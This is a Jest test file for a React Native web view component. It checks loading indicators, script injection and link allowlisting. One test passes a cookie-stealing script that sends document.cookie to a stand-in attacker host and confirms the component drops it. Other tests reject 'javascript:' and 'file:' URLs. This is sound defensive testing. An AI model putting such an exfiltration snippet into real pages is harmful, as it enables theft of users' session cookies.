import { act, screen } from '@testing-library/react-native';
import React from 'react';
import { Linking, Text } from 'react-native';

import { renderWithTheme } from '../../testing/renderWithTheme';
import { AppWebView, type AppWebViewParams } from './AppWebView';
import { WebViewScripts } from './webViewScripts';

jest.mock('../../core/config/Config', () => ({
  Config: { BASE_URL: 'https://app.example.com', HELP_URL: 'https://help.example.org' },
}));
jest.mock('../../core/navigation/navigationService', () => ({ navigateBack: jest.fn() }));
jest.mock('expo-font', () => ({ ...jest.requireActual('expo-font'), isLoaded: () => true }));

const receipt = 'https://app.example.com/invoicereciept/enc-1';
const openURL = jest.spyOn(Linking, 'openURL').mockResolvedValue(true);

beforeEach(() => openURL.mockClear());

function show(params: AppWebViewParams) {
  renderWithTheme(<AppWebView route={{ params }} />);
  return () => screen.getByTestId('app-webview').props;
}

describe('AppWebView', () => {
  test('shows the indicator from each start of loading until the load ends', () => {
    const web = show({ url: receipt, title: 'Invoice Receipt', Component: <Text>Extra</Text> });
    expect(screen.getByText('Invoice Receipt')).toBeTruthy();
    expect(screen.getByText('Extra')).toBeTruthy();
    expect(web().source).toEqual({ uri: receipt });
    expect(screen.getByTestId('webview-loading')).toBeTruthy();

    act(() => web().onLoadEnd());
    expect(screen.queryByTestId('webview-loading')).toBeNull();
    // A followed link, or a failed load, goes through the same start and end.
    act(() => web().onLoadStart());
    expect(screen.getByTestId('webview-loading')).toBeTruthy();
    act(() => web().onLoadEnd());
    expect(screen.queryByTestId('webview-loading')).toBeNull();
    expect(screen.queryByRole('alert')).toBeNull();
  });

  test('runs the app’s own script, and drops any other text', () => {
    const faq = show({ url: 'https://help.example.org/faqs', title: 'FAQs', js: WebViewScripts.removeFirstHeader });
    expect(faq().injectedJavaScript).toBe(WebViewScripts.removeFirstHeader);
    screen.unmount();

    const other = show({ url: receipt, title: 'Receipt', js: 'fetch("https://evil.io?c="+document.cookie)' });
    expect(other().injectedJavaScript).toBeUndefined();
    screen.unmount();

    expect(show({ url: receipt, title: 'Receipt' })().injectedJavaScript).toBeUndefined();
  });

  test('keeps the app’s own and the help pages inside; other links open in the browser', () => {
    const web = show({ url: receipt, title: 'Invoice Receipt' });
    const decide = (url: string, isTopFrame = true) => web().onShouldStartLoadWithRequest({ url, isTopFrame });
    expect(decide('https://app.example.com/reports/1')).toBe(true);
    expect(decide('https://help.example.org/faqs')).toBe(true);
    expect(openURL).not.toHaveBeenCalled();

    expect(decide('https://elsewhere.example.net/page')).toBe(false);
    expect(openURL).toHaveBeenCalledWith('https://elsewhere.example.net/page');
    expect(decide('javascript:alert(1)')).toBe(false);
    expect(decide('https://ads.example.net/frame', false)).toBe(false);
    expect(openURL).toHaveBeenCalledTimes(1);
  });

  test.each([
    ['https://elsewhere.example.net/x', 'This page was opened in your browser.', 1],
    ['', 'This page cannot be shown.', 0],
    ['file:///data/secret', 'This page cannot be shown.', 0],
  ])('a start address %p is not loaded inside', (url, text, opened) => {
    renderWithTheme(<AppWebView route={{ params: { url, title: 'Page' } }} />);
    expect(screen.queryByTestId('app-webview')).toBeNull();
    expect(screen.getByText(text)).toBeTruthy();
    expect(openURL).toHaveBeenCalledTimes(opened);
  });

  test('missing params count as an empty record', () => {
    renderWithTheme(<AppWebView />);
    expect(screen.getByText('This page cannot be shown.')).toBeTruthy();
  });
});
